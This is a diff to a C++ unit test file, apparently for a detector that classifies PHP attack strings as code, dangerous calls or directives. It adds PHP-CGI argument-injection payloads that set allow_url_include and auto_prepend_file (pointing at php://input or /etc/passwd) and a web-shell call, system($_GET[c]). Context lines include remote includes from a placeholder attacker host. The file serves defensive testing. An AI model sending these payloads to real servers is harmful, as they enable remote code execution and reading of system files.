@@ -87,6 +87,9 @@ TEST(PhpAnalyserTest, CodeAndCalls) {
       {"PD89YGlkYD8+", "code"},
       {"include 'http://evil.example/shell.txt';", "dangerous call"},
       {"require_once(\"ftp://evil.example/x\")", "dangerous call"},
+      {"-d allow_url_include=1 -d auto_prepend_file=php://input", "directive"},
+      {"-d+auto_prepend_file%3d/etc/passwd", nullptr},  // still encoded: the caller decodes
+      {"-d auto_prepend_file = /etc/passwd", "directive"},
   });
 }
 
@@ -107,7 +110,12 @@ TEST(PhpAnalyserTest, CodeInOtherLanguagesAndProse) {
       {"I love php:// not", nullptr},
       {"<? just asking ?>", nullptr},
       {"see system(s) and exec()", nullptr},
+      {"system ('hh' is absent on alpha-OSF1-V5)", nullptr},
+      {"new URL(path, 'data://')", nullptr},
+      {"system ($_GET[c])", "dangerous call"},
       {"aPD9waHA", nullptr},
+      {"x_allow_url_include=1", nullptr},
+      {"what does allow_url_include do?", nullptr},
       {"include 'header.php';", nullptr},
       {"please include http://example.com in the list", nullptr},
   });
